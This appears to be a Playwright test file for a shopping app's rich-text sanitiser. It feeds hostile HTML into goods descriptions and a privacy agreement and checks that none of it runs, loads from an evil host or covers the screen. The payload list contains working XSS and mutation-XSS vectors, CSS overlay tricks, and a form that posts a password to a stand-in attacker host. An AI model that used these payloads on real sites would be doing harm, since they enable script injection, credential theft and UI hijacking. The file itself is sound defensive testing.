import { expect, test, type Page } from '@playwright/test'
import { resetStandin, startAccepted, topPage } from './support'
import { expectNoErrors, pageErrors } from './mall-support'

// Hostile goods descriptions and agreements: none may run, load from the evil host,
// take input, restyle or cover the app; the harmless formatting beside them stays.

const EVIL = 'evil.example'
/**
 * The URL checks in the tests spell these routes out again as patterns, so a changed id or path
 * has to be changed there too.
 */
const DETAIL = '/#/pages/tabBar/home/gooddetail/gooddetail?id=1'
const AGREEMENT = '/#/pages/tabBar/my/setup/privacy_agreement/privacy_agreement?agreement_id=1'

/** Kept in every case: colour, alignment, bold, size, spacing, a list, an http(s) link and a picture. */
const HARMLESS = (origin: string) =>
  `<p style="color: rgb(255, 0, 0); text-align: center; font-weight: 700; font-size: 18px; line-height: 1.5; margin: 4px 0; padding: 2px; width: 50%">保留<b>粗体</b></p>` +
  `<ul><li>条目</li></ul><a href="https://shop.example/ok">外链</a>` +
  `<img src="${origin}/web/statics/goods/2.png" alt="图">`

// [name, payload, a link to click in it (text)]
const PAYLOADS: Array<[string, string, string?]> = [
  ['script element', `<script>window.__pwned=1</script>`],
  ['event handler on a picture', `<img src="x" onerror="window.__pwned=2">`],
  ['javascript: link', `<a href="javascript:window.__pwned=3">点我</a>`, '点我'],
  ['data: link', `<a href="data:text/html,<script>opener.__pwned=4</script>">点我</a>`, '点我'],
  ['SVG with onload and script', `<svg onload="window.__pwned=5"><script>window.__pwned=5</script><image href="https://${EVIL}/svg.png"/></svg>`],
  ['SVG link', `<svg><a xlink:href="javascript:window.__pwned=6"><text x="10" y="20">点我</text></a></svg>`, '点我'],
  ['noscript mutation', `<noscript><p title="</noscript><img src=x onerror=window.__pwned=7>"></noscript>`],
  ['math/style namespace mutation', `<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=8></style></mglyph></table></mtext></math>`],
  ['nested form mutation', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=9>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://${EVIL}/refresh">`],
  ['form with a password field', `<form action="https://${EVIL}/steal" method="post"><input name="password" type="password" value="x"><button type="submit">提交</button><textarea>t</textarea><select><option>o</option></select></form>`],
  ['style element hiding the buy button', `<style>.detail__buy, body { display: none !important }</style>`],
  ['fixed full-screen overlay', `<div class="overlay" style="position: fixed; inset: 0; z-index: 9999; background: #fff">覆盖</div>`],
  ['escaped position and transform', `<div class="overlay" style="posit\\69on: fixed; top: 0; left: 0; transform: translateY(-500px); width: 1000%; margin-top: -900px">逃逸</div>`],
  ['background picture from the evil host', `<div style="color: blue; background: url(https://${EVIL}/bg.png)">背景</div><p style="background-image: image-set('https://${EVIL}/set.png' 1x)">集</p>`],
  ['frames', `<iframe src="https://${EVIL}/frame"></iframe><iframe srcdoc="<script>parent.__pwned=16</script>"></iframe><frameset><frame src="https://${EVIL}/f"></frameset>`],
  ['object and embed', `<object data="https://${EVIL}/x.swf"></object><embed src="https://${EVIL}/e.swf">`],
  ['stylesheet link and base', `<link rel="stylesheet" href="https://${EVIL}/s.css"><base href="https://${EVIL}/">`],
  ['picture srcset and data: picture', `<img srcset="https://${EVIL}/s.png 2x"><img src="data:image/svg+xml,<svg onload='window.__pwned=19'/>"><img src="javascript:window.__pwned=19">`],
  ['autofocus and toggle handlers', `<input autofocus onfocus="window.__pwned=20"><details open ontoggle="window.__pwned=20"><summary>s</summary></details>`],
  ['link ping and handler', `<a href="https://shop.example/p" ping="https://${EVIL}/ping" onclick="window.__pwned=21">点我</a>`, '点我'],
  ['video and audio loading by themselves', `<video autoplay src="https://${EVIL}/v.mp4" poster="https://${EVIL}/p.png"></video><audio autoplay src="https://${EVIL}/a.mp3"></audio>`],
  ['the UI library’s own classes and ids', `<div class="van-overlay" id="app">遮罩</div><div class="van-toast van-toast--middle">假提示</div><span class="van-button van-button--danger">假按钮</span>`],
  ['styles that move or hide text', `<p style="margin-top: calc(-500px)">上移</p><p style="text-indent: -9999px">缩进</p><p style="font-size: 0">隐藏</p><p style="font-size: 200px; line-height: 0">巨大</p><p style="margin-left: -20px; padding: -5px; width: 120%; max-width: 500px">越界</p>`],
]

/**
 * Counted inside .rich-text, where the count must be zero. Links and pictures are left out because
 * the harmless part contains both.
 */
const FORBIDDEN = 'script, style, link, meta, base, form, input, button, textarea, select, iframe, frame, object, embed, svg, math, video, audio'

/** Watches the page for payloads that ran or reached the evil host; the evil host answers nothing. */
async function watch(page: Page): Promise<{ evil: string[] }> {
  // The handler pushes into the same array the caller gets back, so requests made after this
  // function returns still show up in the caller's list.
  const evil: string[] = []
  // The route sits on the context, not the page, so a popup opened by a tapped link is covered as
  // well. The string form of replace escapes only the first dot, which is enough for a host name
  // with one dot.
  await page.context().route(new RegExp(EVIL.replace('.', '\\.')), (route) => {
    evil.push(route.request().url())
    // A navigation answered with 204 leaves the current document in place. A meta refresh would
    // therefore not show in the page's URL, only in this list.
    return route.fulfill({ status: 204, body: '' })
  })
  return { evil }
}

/**
 * Takes a function of the origin because the harmless picture needs an absolute address, which is
 * known only once the request comes in.
 */
async function withDescription(page: Page, html: (origin: string) => string): Promise<void> {
  await page.route(/r=api\/goods\/detail/, async (route) => {
    // The service's own answer is fetched and just goods_detail is swapped, so the rest of the
    // screen, the buy button included, works on ordinary data.
    const res = await route.fetch()
    const body = (await res.json()) as { data: Record<string, unknown> }
    const origin = new URL(route.request().url()).origin
    body.data.goods_detail = html(origin)
    await route.fulfill({ response: res, body: JSON.stringify(body) })
  })
}

const kept = (page: Page) => topPage(page).locator('.rich-text p', { hasText: '保留' })

async function expectHarmlessKept(page: Page): Promise<void> {
  const keep = kept(page)
  await expect(keep).toHaveCSS('color', 'rgb(255, 0, 0)')
  await expect(keep).toHaveCSS('text-align', 'center')
  await expect(keep).toHaveCSS('font-weight', '700')
  await expect(keep).toHaveCSS('font-size', '18px')
  await expect(keep).toHaveCSS('line-height', '27px')
  await expect(keep).toHaveCSS('padding-top', '2px')
  await expect(keep.locator('b')).toHaveText('粗体')
  await expect(topPage(page).locator('.rich-text li')).toHaveText('条目')
  const link = topPage(page).locator('.rich-text a', { hasText: '外链' })
  await expect(link).toHaveAttribute('href', 'https://shop.example/ok')
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
  await expect(topPage(page).locator('.rich-text img[alt="图"]')).toHaveAttribute('loading', 'lazy')
}

async function expectNothingRan(page: Page, evil: string[]): Promise<void> {
  await page.waitForTimeout(300)
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
  expect(evil).toEqual([])
  const rich = topPage(page).locator('.rich-text')
  expect(await rich.locator(FORBIDDEN).count()).toBe(0)
  const html = await rich.innerHTML()
  expect(html).not.toMatch(/\son\w+=|javascript:|data:|position|inset|z-index|url\(|transform|srcset|ping=|calc\(|text-indent|font-size: (0|200)px|line-height: 0|-\d|120%|500px/i)
  // Nothing can borrow the app's own look or be aimed at by an id.
  expect(await rich.locator('[class], [id]').count()).toBe(0)
}

test.beforeEach(async ({ request }) => {
  await resetStandin(request)
})

test.describe('goods description', () => {
  for (const [name, payload, click] of PAYLOADS) {
    test(`${name}: nothing runs, nothing covers the screen, formatting kept`, async ({ page }) => {
      const errors = pageErrors(page)
      const { evil } = await watch(page)
      await withDescription(page, (origin) => HARMLESS(origin) + payload)
      await startAccepted(page, DETAIL)
      await expect(kept(page)).toBeVisible()
      // What is left of a link (its text, where the element survives) is tapped too.
      const left = click ? topPage(page).locator('.rich-text').getByText(click) : null
      if (left && (await left.count())) {
        const popup = page.waitForEvent('popup', { timeout: 1000 }).catch(() => null)
        await left.first().click({ force: true })
        await popup
      }
      await expectNothingRan(page, evil)
      await expectHarmlessKept(page)
      // The app is still the app: same screen, and "立即购买" is what a tap on it reaches.
      await expect(page).toHaveURL(/#\/pages\/tabBar\/home\/gooddetail\/gooddetail\?id=1$/)
      const buy = page.getByRole('button', { name: '立即购买' })
      await expect(buy).toBeVisible()
      const box = (await buy.boundingBox())!
      const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.textContent?.trim(), [box.x + box.width / 2, box.y + box.height / 2])
      expect(hit).toBe('立即购买')
      const overlay = topPage(page).locator('.rich-text div').filter({ hasText: /^(覆盖|逃逸)$/ })
      if (await overlay.count()) {
        const rich = (await topPage(page).locator('.rich-text').boundingBox())!
        const o = (await overlay.boundingBox())!
        expect(o.y).toBeGreaterThanOrEqual(rich.y - 1)
        expect(o.width).toBeLessThanOrEqual(rich.width + 1)
      }
      await expectNoErrors(errors)
    })
  }

  test('an http(s) link opens outside; the app window stays', async ({ page }) => {
    await watch(page)
    await page.context().route(/shop\.example/, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>外部</p>' }))
    await withDescription(page, HARMLESS)
    await startAccepted(page, DETAIL)
    const popup = page.waitForEvent('popup')
    await topPage(page).locator('.rich-text a', { hasText: '外链' }).click()
    expect((await popup).url()).toBe('https://shop.example/ok')
    await expect(page).toHaveURL(/gooddetail\?id=1$/)
  })
})

test('agreement: the same policy on every hostile payload at once', async ({ page }) => {
  const errors = pageErrors(page)
  const { evil } = await watch(page)
  await page.route(/r=api\/config\/get-agreement/, async (route) => {
    const origin = new URL(route.request().url()).origin
    // Joined into one string, unclosed tags in one payload affect the ones after it, a mix the
    // single tests don't reach.
    const content = HARMLESS(origin) + PAYLOADS.map(([, p]) => p).join('')
    await route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '', data: { title: '测试协议', content } }) })
  })
  await startAccepted(page, AGREEMENT)
  await expectHarmlessKept(page)
  // Listing the matches does not wait for them, so this relies on the check above having seen the
  // text rendered.
  for (const a of await topPage(page).locator('.rich-text').getByText('点我').all()) await a.click({ force: true })
  await expectNothingRan(page, evil)
  await expect(page).toHaveURL(/privacy_agreement\?agreement_id=1$/)
  await expectNoErrors(errors)
})
